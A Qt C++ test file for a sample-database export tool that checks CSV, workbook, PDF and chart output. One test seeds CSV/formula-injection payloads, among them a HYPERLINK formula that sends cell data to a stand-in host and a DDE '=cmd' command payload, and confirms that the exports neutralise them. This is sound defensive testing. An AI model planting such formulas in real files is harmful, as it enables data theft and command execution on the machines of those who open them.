        hostRows(QStringLiteral("insert into temp_11004 (chr_hostname, num_groupid, num_sid, chr_group, chr_name, "
                                "num_storagenum, num_rate) values ('%1', 1, 1, 'kept', 'x', 7, 0.5)"));
        const Ran ran = zksExport(QStringList{QStringLiteral("--pair"), pair, QStringLiteral("--cell"), cell,
                                              QStringLiteral("--samples"), file} +
                                  options);
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QCOMPARE(hostRows(QStringLiteral("select 1")), QStringList{QStringLiteral("kept")});
        hostRows(QStringLiteral("delete from temp_11004 where chr_hostname = '%1'"));
        QList<QStringList> rows;
        QString printed; // the pick list's text, as its pages lay it out
        if (suffix == QStringLiteral("pdf")) {
            printed = QString::fromUtf8(
                output(QStringLiteral("pdftotext"), {QStringLiteral("-layout"), file, QStringLiteral("-")}));
        } else if (suffix == QStringLiteral("csv")) {
            QFile csv(file);
            QVERIFY(csv.open(QIODevice::ReadOnly));
            rows = parseCsv(QString::fromUtf8(csv.readAll().mid(3)));
        } else {
            QString problem;
            const Sheet sheet = readSheet(file, 1, &problem);
            QVERIFY2(problem.isEmpty(), qPrintable(problem));
            for (const QMap<int, QString>& r : sheet)
                rows << r.values();
        }
        QStringList listed;
        if (printed.isEmpty()) {
            QVERIFY(rows.size() > 1);
            QCOMPARE(rows.first().mid(0, 2), (QStringList{QStringLiteral("样品编号"), QStringLiteral("条码")}));
            for (const QStringList& r : rows.mid(1))
                listed << r.at(0);
            listed.sort();
        }

        QStringList expected;
        const QString name = QStringLiteral("samples");
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            db.open();
            QSqlQuery q(db);
            QVERIFY(q.exec(QStringLiteral("select chr_code from sample_info where num_state in (2, 11) and "
                                          "num_deleted <> 1 and ") +
                           condition));
            while (q.next())
                expected << q.value(0).toString();
        }
        QSqlDatabase::removeDatabase(name);
        expected.sort();
        QVERIFY(!expected.isEmpty());
        if (!printed.isEmpty()) {
            // Every sample once, the count in words, the freezers' headings and the pages' footers.
            for (const QString& code : expected)
                QVERIFY2(printed.count(code) == 1, qPrintable(code));
            QVERIFY(printed.contains(QStringLiteral("共 %1 个样品").arg(expected.size())));
            QVERIFY(printed.contains(QStringLiteral("冰箱：")));
            QVERIFY(printed.contains(QStringLiteral("第 1 页，共")));
            return;
        }
        QCOMPARE(listed, expected);
    }

    void saysWhatItWrote_data()
    {
        QTest::addColumn<QStringList>("outputs"); ///< the output options, "FILE" for a file of the test's
        QTest::addColumn<bool>("quiet");
        QTest::newRow("files") << QStringList{QStringLiteral("--csv"), QStringLiteral("FILE.csv"),
                                              QStringLiteral("--pdf"), QStringLiteral("FILE.pdf")}
                               << false;
        QTest::newRow("quiet") << QStringList{QStringLiteral("--csv"), QStringLiteral("FILE.csv")} << true;
        QTest::newRow("standard output") << QStringList{QStringLiteral("--csv"), QStringLiteral("-"),
                                                        QStringLiteral("--xlsx"), QStringLiteral("FILE.xlsx")}
                                         << false;
    }

    // One line on standard output for each file written, in the order written; none for standard output itself,
    // whose bytes are the file's alone, and none at all with --quiet.
    void saysWhatItWrote()
    {
        QFETCH(QStringList, outputs);
        QFETCH(bool, quiet);
        QStringList arguments{QStringLiteral("--pair"), QStringLiteral("样品类型,容器")};
        QStringList expected;
        for (const QString& output : outputs) {
            const QString file = output.startsWith(QStringLiteral("FILE"))
                                     ? m_out->filePath(QStringLiteral("said") + output.mid(4))
                                     : output;
            arguments << file;
            if (file != output && !quiet)
                expected << QStringLiteral("wrote ") + file;
        }
        if (quiet)
            arguments << QStringLiteral("--quiet");
        const Ran ran = zksExport(arguments);
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QByteArray lines = ran.out;
        if (outputs.contains(QStringLiteral("-"))) {
            // The CSV comes first (its rows end in CRLF), the line of the workbook after it.
            QVERIFY(lines.startsWith("\xEF\xBB\xBF"));
            lines = lines.mid(lines.lastIndexOf("\r\n") + 2);
        }
        QCOMPARE(QString::fromLocal8Bit(lines).split(QLatin1Char('\n'), Qt::SkipEmptyParts), expected);
    }

    // Entries that would show alike (two freezers of one name, the blank entry and a stored "------")
    // are told apart by a suffix: the run succeeds, every label pair of the CSV is there once, and
    // --cell reaches the suffixed entry.
    void lookAlikeEntriesAreExportedApart()
    {
        // Read before the new root is built, so that the value put back is the shared root's.
        const QByteArray sharedRoot = qgetenv("ZKS_ROOT");
        const auto restore = qScopeGuard([&] { qputenv("ZKS_ROOT", sharedRoot); });
        test::TestRoot root;
        QVERIFY2(root.isValid(), qPrintable(root.error()));
        QCOMPARE(root.initEnv(), 0);
        Env& env = root.env();
        // Freezer 5 gets the name of freezer 3, which makes two entries of the first field look
        // the same.
        env.Conn().execute(QStringLiteral("insert into freezer_info (num_freezerid, chr_freezername) select 5, "
                                          "chr_freezername from freezer_info where num_freezerid = 3"));
        const QString name = QStringLiteral("液氮罐 A");
        // Three samples, LA990200 to LA990202, in freezer 5, whose hospital is stored as the very
        // text that stands for a blank.
        for (int i = 0; i < 3; ++i)
            env.Conn().execute(QStringLiteral("insert into sample_info (num_id, chr_code, num_state, num_deleted, "
                                              "num_freezer, chr_hospital) values (%1, 'LA%1', 2, 0, 5, '------')")
                                   .arg(990200 + i));
        // One sample in the same freezer with no hospital at all. This is the true blank entry,
        // which must not be mixed with the three above.
        env.Conn().execute(QStringLiteral("insert into sample_info (num_id, chr_code, num_state, num_deleted, "
                                          "num_freezer) values (990210, 'LB', 2, 0, 5)"));
        // Ends this process's use of the database before the command opens it.
        env.Terminate();

        const QString csv = m_out->filePath(QStringLiteral("alike.csv"));
        const QString samples = m_out->filePath(QStringLiteral("alike-samples.csv"));
        // The suffixed labels are those the export gives out: the code in brackets for the second
        // freezer of the name, and the stored text in quotes behind the blank label.
        const Ran ran = zksExport({QStringLiteral("--pair"), QStringLiteral("冰箱,来源医院"), QStringLiteral("--csv"),
                                   csv, QStringLiteral("--cell"), name + QStringLiteral(" [5],------ \"------\""),
                                   QStringLiteral("--samples"), samples});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QFile file(csv);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QList<QStringList> records = parseCsv(QString::fromUtf8(file.readAll().mid(3)));
        QSet<std::pair<QString, QString>> pairs;
        for (const QStringList& r : records.mid(1)) {
            // If two entries shared a label, the same pair of texts would come up a second time
            // here.
            QVERIFY2(!pairs.contains({r.at(0), r.at(1)}), qPrintable(r.join(u'|')));
            pairs.insert({r.at(0), r.at(1)});
        }
        // The entries without a suffix are still there: the first freezer under its plain name,
        // together with the true blank.
        QVERIFY(pairs.contains({name, Blank}));
        // The CSV keeps a text that starts with "-" from being read as a formula.
        QVERIFY(pairs.contains({name + QStringLiteral(" [5]"), QStringLiteral("'------ \"------\"")}));
        QFile list(samples);
        QVERIFY(list.open(QIODevice::ReadOnly));
        // The heading and the three LA samples make 4 records. Had the stored text and the blank
        // been taken for one entry, LB would make it 5.
        QCOMPARE(parseCsv(QString::fromUtf8(list.readAll().mid(3))).size(), 1 + 3);
    }

    // A cell that does not exist ends like an unknown value in --values, with status 3 and the
    // wrong name in the message.
    void aCellThatIsNotCountedIsRefused()
    {
        const Ran ran = zksExport({QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--cell"),
                                   QStringLiteral("无此值,冻存管 2ml"), QStringLiteral("--samples"),
                                   m_out->filePath(QStringLiteral("none.csv"))});
        QCOMPARE(ran.status, 3);
        QVERIFY2(ran.errors.contains(QStringLiteral("无此值")), qPrintable(ran.errors));
    }

    void theWorkbookChartFollowsTheChart_data()
    {
        QTest::addColumn<QString>("valuesAs");
        QTest::addColumn<QString>("unit");
        QTest::newRow("shares") << QStringLiteral("shares") << QStringLiteral("组内占比 (%)");
        QTest::newRow("counts") << QStringLiteral("counts") << QStringLiteral("样品数");
    }

    // The workbook's chart: the report title and date, the first field and what the values are as axis titles
    // (not the second field, whose name over counts read as a number of its values), the grid's default colours,
    // and in shares each group's share of its own total, read back from the sheet the chart plots.
    void theWorkbookChartFollowsTheChart()
    {
        QFETCH(QString, valuesAs);
        QFETCH(QString, unit);
        const QString xlsx = m_out->filePath(QStringLiteral("chart-%1.xlsx").arg(valuesAs));
        const QString svg = m_out->filePath(QStringLiteral("chart-%1.svg").arg(valuesAs));
        const Ran ran = zksExport({QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--xlsx"),
                                   xlsx, QStringLiteral("--chart"), svg, QStringLiteral("--values-as"), valuesAs});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        // The picture: its heading, its axis titles, and tick labels in per cent only for shares.
        QStringList drawn;
        QString joined;
        {
            QFile file(svg);
            QVERIFY(file.open(QIODevice::ReadOnly));
            QXmlStreamReader xml(&file);
            while (!xml.atEnd())
                if (xml.readNext() == QXmlStreamReader::Characters && !xml.isWhitespace()) {
                    drawn << xml.text().toString().trimmed();
                    joined += xml.text();
                }
        }
        // A text in CJK and Latin letters comes in one run per font.
        QVERIFY(joined.contains(QStringLiteral("统计日期：") +
                                QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"))));
        QVERIFY(drawn.contains(QStringLiteral("样品类型")));
        QVERIFY(joined.contains(unit));
        QCOMPARE(drawn.contains(QStringLiteral("0%")), valuesAs == QStringLiteral("shares"));
        QCOMPARE(drawn.contains(QStringLiteral("0")), valuesAs == QStringLiteral("counts"));
        const QString chart = QString::fromUtf8(zipMember(xlsx, QStringLiteral("xl/charts/chart1.xml")));
        const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
        QVERIFY2(chart.contains(QStringLiteral("样品类型-容器统计报表 ") + today), "title and date");
        QVERIFY(chart.contains(QStringLiteral("<a:t>样品类型</a:t>")));
        QVERIFY(chart.contains(QStringLiteral("<a:t>") + unit + QStringLiteral("</a:t>")));

        QString problem;
        const Sheet cross = readSheet(xlsx, 2, &problem);
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
        const QMap<int, QString> heads = cross.value(0);
        const int n = heads.lastKey() - 1; // the second-level values, between the group column and the total
        // The grid's default colours: red falls, green and half as much blue rise, rounded half to even.
        QStringList fills;
        static const QRegularExpression fill(QStringLiteral("<c:spPr><a:solidFill><a:srgbClr val=\"([0-9A-F]{6})\""));
        for (auto m = fill.globalMatch(chart); m.hasNext();)
            fills << m.next().captured(1);
        QStringList expected;
        for (int i = 1; i <= n; ++i)
            expected << QStringLiteral("%1%2%3")
                            .arg(int(std::nearbyint((n - i) * 255.0 / n)), 2, 16, QLatin1Char('0'))
                            .arg(int(std::nearbyint(i * 255.0 / n)), 2, 16, QLatin1Char('0'))
                            .arg(int(std::nearbyint(i * 128.0 / n)), 2, 16, QLatin1Char('0'))
                            .toUpper();
        QCOMPARE(fills, expected);

        if (valuesAs == QStringLiteral("counts")) {
            QVERIFY(chart.contains(QStringLiteral("<c:f>'交叉表'!$B$2")));
            return;
        }
        QVERIFY(chart.contains(QStringLiteral("<c:f>'组内占比'!$B$2")));
        QVERIFY(chart.contains(QStringLiteral("0%")));
        const Sheet shares = readSheet(xlsx, 3, &problem);
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
        const int totalCol = heads.lastKey();
        int checked = 0;
        for (auto row = cross.cbegin(); row != cross.cend(); ++row) {
            const double total = row.value().value(totalCol).toDouble();
            if (row.key() == 0 || row.key() == cross.lastKey() || total <= 0)
                continue;
            QCOMPARE(shares.value(row.key()).value(0), row.value().value(0));
            for (int col = 1; col <= n; ++col, ++checked)
                QVERIFY(qAbs(shares.value(row.key()).value(col).toDouble() -
                             row.value().value(col).toDouble() / total) < 1e-9);
        }
        QVERIFY(checked > 0);
    }

    // On an English root the values keep their words apart in the files, and a cell or a value is named by them.
    void englishValuesKeepTheirSpaces()
    {
        demo::RootOptions options;
        options.langId = 1;
        // Read before the English root is built, and set again once the files and the database
        // have been read.
        const QByteArray chineseRoot = qgetenv("ZKS_ROOT");
        const test::TestRoot english(options);
        QVERIFY2(english.isValid(), qPrintable(english.error()));
        const QString pair = QStringLiteral("Hospital,Disease");
        const QString csv = m_out->filePath(QStringLiteral("english.csv"));
        const QString samples = m_out->filePath(QStringLiteral("english-samples.csv"));
        const QString pdf = m_out->filePath(QStringLiteral("english.pdf"));
        const QString xlsx = m_out->filePath(QStringLiteral("english.xlsx"));
        // One of the hospitals is typed with two spaces between its words, while the groups
        // checked below have one: the option has to find the value all the same, and the file has
        // to show it as stored.
        const Ran ran =
            zksExport({QStringLiteral("--pair"), pair, QStringLiteral("--values"),
                       QStringLiteral("Ruijin Hospital,West  China Hospital"), QStringLiteral("--csv"), csv,
                       QStringLiteral("--pdf"), pdf, QStringLiteral("--xlsx"), xlsx, QStringLiteral("--cell"),
                       QStringLiteral("Ruijin Hospital,Healthy control"), QStringLiteral("--samples"), samples});
        QStringList listed;
        QStringList groups;
        QStringList values;
        {
            QFile file(csv);
            QVERIFY2(ran.status == 0 && file.open(QIODevice::ReadOnly), qPrintable(ran.errors));
            for (const QStringList& r : parseCsv(QString::fromUtf8(file.readAll().mid(3))).mid(1)) {
                // The order of the groups is not under test; they are collected once each and
                // sorted before the comparison.
                if (!groups.contains(r.at(0)))
                    groups << r.at(0);
                values << r.at(1);
            }
            QFile list(samples);
            QVERIFY(list.open(QIODevice::ReadOnly));
            for (const QStringList& r : parseCsv(QString::fromUtf8(list.readAll().mid(3))).mid(1))
                listed << r.at(0);
        }
        groups.sort();
        QCOMPARE(groups, (QStringList{QStringLiteral("Ruijin Hospital"), QStringLiteral("West China Hospital")}));
        QVERIFY(values.contains(QStringLiteral("Healthy control")));
        const QString report = QString::fromUtf8(output(QStringLiteral("pdftotext"), {pdf, QStringLiteral("-")}));
        QString problem;
        QStringList cells;
        for (const QMap<int, QString>& r : readSheet(xlsx, 1, &problem))
            cells << r.values();
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
        // Both texts have to appear with their spaces in the PDF's text and as whole cells of the
        // workbook.
        for (const QString& shown : {QStringLiteral("Ruijin Hospital"), QStringLiteral("Healthy control")}) {
            QVERIFY2(report.contains(shown), qPrintable(report));
            QVERIFY(cells.contains(shown));
        }
        QStringList expected;
        const QString name = QStringLiteral("english");
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
            db.setDatabaseName(english.file(QStringLiteral("data/zksamples.db")));
            db.open();
            QSqlQuery q(db);
            // The same cell as in the command, so the codes found here have to be those of the
            // sample list.
            QVERIFY(q.exec(QStringLiteral("select chr_code from sample_info where num_state in (2, 11) and "
                                          "num_deleted <> 1 and chr_hospital = 'Ruijin Hospital' and "
                                          "chr_disease = 'Healthy control'")));
            while (q.next())
                expected << q.value(0).toString();
        }
        QSqlDatabase::removeDatabase(name);
        qputenv("ZKS_ROOT", chineseRoot);
        listed.sort();
        expected.sort();
        QVERIFY(!expected.isEmpty());
        QCOMPARE(listed, expected);
    }

    // Every kind of file on a full disk: exit status 4, one line naming the file, the old file byte for byte.
    void aFullDiskKeepsEveryOldFile()
    {
        QTemporaryDir dir;
        const QString full = dir.filePath(QStringLiteral("full"));
        QVERIFY(QDir().mkpath(full));
        // Mounting needs rights that a normal user does not have, and without them the test is
        // skipped. The small size lets the disk be filled quickly.
        if (::mount("tmpfs", QFile::encodeName(full).constData(), "tmpfs", 0, "size=64k") != 0)
            QSKIP("no tmpfs can be mounted here; tst_exports fills a disk by a file-size limit instead");
        // Detaching works even if a file on the mount is still open. The guard is declared after
        // dir and so runs before it, which means the folder is unmounted before it is deleted.
        const auto unmount = qScopeGuard([&] { ::umount2(QFile::encodeName(full).constData(), MNT_DETACH); });
        const QList<std::pair<QString, QString>> kinds = {{QStringLiteral("--csv"), QStringLiteral("old.csv")},
                                                          {QStringLiteral("--xlsx"), QStringLiteral("old.xlsx")},
                                                          {QStringLiteral("--pdf"), QStringLiteral("old.pdf")},
                                                          {QStringLiteral("--chart"), QStringLiteral("old.png")},
                                                          {QStringLiteral("--chart"), QStringLiteral("old.svg")},
                                                          {QStringLiteral("--samples"), QStringLiteral("list.csv")},
                                                          {QStringLiteral("--samples"), QStringLiteral("list.xlsx")}};
        // Nine characters repeated 333 times make 2997 bytes, enough to show a file that was cut
        // short or partly overwritten.
        const QByteArray old = QByteArray("old file ").repeated(333);
        for (const auto& [option, name] : kinds) {
            const QString file = full + u'/' + name;
            // The filler of the kind before has to go first, or there would be no room for the
            // next old file.
            QFile::remove(full + QStringLiteral("/filler"));
            QFile out(file);
            QVERIFY(out.open(QIODevice::WriteOnly) && out.write(old) == old.size());
            out.close();
            QFile filler(full + QStringLiteral("/filler"));
            // Without a buffer a full disk shows up in the result of write() itself and not as
            // late as close().
            QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
            // Writes blocks of 1024 bytes until one fails or is cut short; from then on the disk
            // is full.
            while (filler.write(QByteArray(1024, 'f')) == 1024) {
            }
            filler.close();
            QStringList arguments{QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), option, file};
            // A sample list needs a cell to list; the other kinds do without one.
            if (option == QStringLiteral("--samples"))
                arguments << QStringLiteral("--cell") << QStringLiteral("血清");
            const Ran ran = zksExport(arguments);
            QVERIFY2(ran.status == 4, qPrintable(name + u' ' + QString::number(ran.status) + u' ' + ran.errors));
            const QStringList lines = ran.errors.split(u'\n', Qt::SkipEmptyParts);
            QCOMPARE(lines.size(), 1);
            // The single line has to name the target file and carry the system's reason for a full
            // disk.
            QVERIFY2(lines.first().contains(file) && lines.first().contains(QStringLiteral("No space")),
                     qPrintable(lines.first()));
            QFile kept(file);
            QVERIFY(kept.open(QIODevice::ReadOnly));
            QCOMPARE(kept.readAll(), old);
            // The temporary file of the failed attempt must be gone as well.
            QCOMPARE(QDir(full).entryList(QDir::Files | QDir::Hidden).filter(QStringLiteral(".part")), QStringList());
        }
    }

    // A root whose texts are formulas, control characters, the workbook's escape and apostrophes: the files of
    // zks_export hold no formula anywhere, every XML part parses, and an apostrophe-led cell lists its samples.
    void hostileTextsGiveSafeWholeFiles()
    {
        const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
        if (python.isEmpty())
            ZKS_SKIP_OR_FAIL("python3 is not installed");
        demo::RootOptions options;
        options.rows = 300;
        test::TestRoot hostile(options);
        const auto back = qScopeGuard([&] { qputenv("ZKS_ROOT", QFile::encodeName(m_root->path())); });
        QVERIFY2(hostile.isValid(), qPrintable(hostile.error()));
        const QStringList payloads{QStringLiteral("=HYPERLINK(\"http://x.invalid/?d=\"&A2,\"x\")"),
                                   QStringLiteral("=cmd|'/ccalc'!a0"),
                                   QStringLiteral("+1+1"),
                                   QStringLiteral("@SUM(1)"),
                                   QStringLiteral("-2+3"),
                                   QStringLiteral("-80℃冰箱 2号"),
                                   QStringLiteral("'apostrophestart"),
                                   QStringLiteral("end'"),
                                   QStringLiteral("ctl\x02x"),
                                   QStringLiteral("_x0041_")};
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("hostile"));
            db.setDatabaseName(hostile.file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            for (qsizetype i = 0; i < payloads.size(); ++i) {
                q.prepare(QStringLiteral("update sample_info set chr_hospital = ?, chr_code = ?, num_state = 2, "
                                         "num_deleted = 0 where rowid % ? = ?"));
                q.addBindValue(payloads.at(i));
                q.addBindValue(QStringLiteral("=HYPERLINK(\"http://x.invalid/\",\"%1\")").arg(i));
                q.addBindValue(payloads.size());
                q.addBindValue(i);
                QVERIFY2(q.exec(), qPrintable(q.lastError().text()));
            }
        }
        QSqlDatabase::removeDatabase(QStringLiteral("hostile"));
        QTemporaryDir dir;
        const QString csv = dir.filePath(QStringLiteral("h.csv"));
        const QString xlsx = dir.filePath(QStringLiteral("h.xlsx"));
        const QString listCsv = dir.filePath(QStringLiteral("list.csv"));
        const QString listXlsx = dir.filePath(QStringLiteral("list.xlsx"));
        const QString svg = dir.filePath(QStringLiteral("h.svg"));
        const QStringList pair{QStringLiteral("--pair"), QStringLiteral("来源医院,科室")};
        for (const QStringList& arguments :
             {pair + QStringList{QStringLiteral("--csv"), csv, QStringLiteral("--xlsx"), xlsx,
                                 QStringLiteral("--chart"), svg},
              pair + QStringList{QStringLiteral("--cell"), QStringLiteral("'apostrophestart"),
                                 QStringLiteral("--samples"), listXlsx},
              pair + QStringList{QStringLiteral("--cell"), QStringLiteral("=cmd|'/ccalc'!a0"),
                                 QStringLiteral("--samples"), listCsv}}) {
            const Ran ran = zksExport(arguments);
            QVERIFY2(ran.status == 0, qPrintable(arguments.join(u' ') + u' ' + ran.errors));
        }
        QProcess reader;
        reader.start(python, {qEnvironmentVariable("ZKS_SOURCE_DIR") + QStringLiteral("/tests/exports/readback.py"),
                              csv, xlsx, listCsv, listXlsx, svg});
        QVERIFY(reader.waitForFinished(60000));
        const QJsonObject read = QJsonDocument::fromJson(reader.readAllStandardOutput()).object();
        QCOMPARE(read.size(), 5);
        for (const QString& file : read.keys()) {
            const QJsonObject r = read.value(file).toObject();
            QVERIFY2(r.value(QLatin1String("errors")).toArray().isEmpty(), qPrintable(file));
            QCOMPARE(r.value(QLatin1String("formulas")).toInt(0), 0);
            // No CSV field begins like a formula.
            for (const QJsonValue& row : r.value(QLatin1String("rows")).toArray())
                for (const QJsonValue& field : row.toArray()) {
                    const QString f = field.toString();
                    QVERIFY2(f.isEmpty() || !QStringLiteral("=+@\t\r\n").contains(f.front()), qPrintable(f));
                    // A "-" leads only the blank entry or a number followed by words (the freezer names).
                    static const QRegularExpression inert(QStringLiteral(
                        "^(-+|-[0-9][^-+*/^&=<>()!|:;,'\"\\[\\]{}$#@\\s]*( [^-+*/^&=<>()!|:;,'\"\\[\\]{}$#@\\s]+)*)$"));
                    QVERIFY2(!f.startsWith(u'-') || inert.match(f).hasMatch(), qPrintable(f));
                }
        }
        // A freezer-like name reaches the CSV as it is written, without a visible apostrophe.
        bool plainName = false;
        for (const QJsonValue& row : read.value(csv).toObject().value(QLatin1String("rows")).toArray())
            plainName = plainName || row.toArray().contains(QStringLiteral("-80℃冰箱 2号"));
        QVERIFY(plainName);
        // Where an office suite is installed, it opens both CSV files with formulas evaluated: no cell becomes a
        // formula, and the freezer names of the sample list keep their leading "-" with no apostrophe before it.
        const QString office = QStandardPaths::findExecutable(QStringLiteral("soffice"));
        if (!office.isEmpty()) {
            const QString opened = dir.filePath(QStringLiteral("opened"));
            QProcess convert;
            convert.start(office,
                          {QStringLiteral("-env:UserInstallation=") + QUrl::fromLocalFile(opened).toString(),
                           QStringLiteral("--headless"), QStringLiteral("--convert-to"), QStringLiteral("xlsx"),
                           QStringLiteral("--infilter=CSV:44,34,76,1,,0,false,true,false,false,false,false,true"),
                           QStringLiteral("--outdir"), opened, csv, listCsv});
            QVERIFY(convert.waitForFinished(120000));
            const QStringList books{opened + QStringLiteral("/h.xlsx"), opened + QStringLiteral("/list.xlsx")};
            reader.start(python, QStringList{qEnvironmentVariable("ZKS_SOURCE_DIR") +
                                             QStringLiteral("/tests/exports/readback.py")} +
                                     books);
            QVERIFY(reader.waitForFinished(60000));
            const QJsonObject back = QJsonDocument::fromJson(reader.readAllStandardOutput()).object();
            QCOMPARE(back.size(), 2);
            bool freezerName = false;
            for (const QString& book : books) {
                const QJsonObject r = back.value(book).toObject();
                QVERIFY2(r.value(QLatin1String("errors")).toArray().isEmpty(), qPrintable(book));
                QCOMPARE(r.value(QLatin1String("formulas")).toInt(-1), 0);
                const QJsonArray rows =
                    r.value(QLatin1String("sheets")).toArray().at(0).toObject().value(QLatin1String("rows")).toArray();
                for (const QJsonValue& row : rows)
                    for (const QJsonValue& cell : row.toArray())
                        freezerName = freezerName || cell.toArray().at(0).toString().startsWith(QStringLiteral("-80℃"));
            }
            QVERIFY(freezerName);
        }
        // The workbook's cells read back as the database holds the texts.
        QSet<QString> groups;
        const QJsonArray flat = read.value(xlsx)
                                    .toObject()
                                    .value(QLatin1String("sheets"))
                                    .toArray()
                                    .at(0)
                                    .toObject()
                                    .value(QLatin1String("rows"))
                                    .toArray();
        for (const QJsonValue& row : flat)
            groups.insert(row.toArray().at(0).toArray().at(0).toString());
        for (const QString& payload : payloads)
            QVERIFY2(groups.contains(payload), qPrintable(payload));
        const QJsonArray listRows = read.value(listXlsx)
                                        .toObject()
                                        .value(QLatin1String("sheets"))
                                        .toArray()
                                        .at(0)
                                        .toObject()
                                        .value(QLatin1String("rows"))
                                        .toArray();
        QVERIFY(listRows.size() > 1);
        QVERIFY(listRows.at(1).toArray().at(0).toArray().at(0).toString().startsWith(QStringLiteral("=HYPERLINK(")));
    }

private:
    /// The shares of this computer's rows of temp_11004, which the report shows.
    QMap<std::pair<QString, QString>, double> reportRates() const
    {
        // Read directly from the shared root's database. The rows are those of the latest run
        // under Host, so this has to be called after the export being checked and before any other
        // run.
        QMap<std::pair<QString, QString>, double> rates;
        const QString name = QStringLiteral("rates");
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            db.open();
            QSqlQuery q(db);
            q.prepare(QStringLiteral("select chr_group, chr_name, num_rate from temp_11004 where chr_hostname = ?"));
            q.addBindValue(Host);
            q.exec();
            while (q.next())
                rates[{q.value(0).toString(), q.value(1).toString()}] = q.value(2).toDouble();
        }
        // Done after the block, when handle and query are gone, so that the name can be used again
        // by the next call.
        QSqlDatabase::removeDatabase(name);
        return rates;
    }

    // The shared suite root; tests that need other data build a root of their own instead of
    // changing this one for good.
    std::unique_ptr<test::TestRoot> m_root;
    // Receives the files the tests write and is deleted together with this object.
    std::unique_ptr<QTemporaryDir> m_out;
};

// The main with a full application object, since the PDF test opens the report preview inside this
// process.
QTEST_MAIN(TestExport)
#include "tst_export.moc"
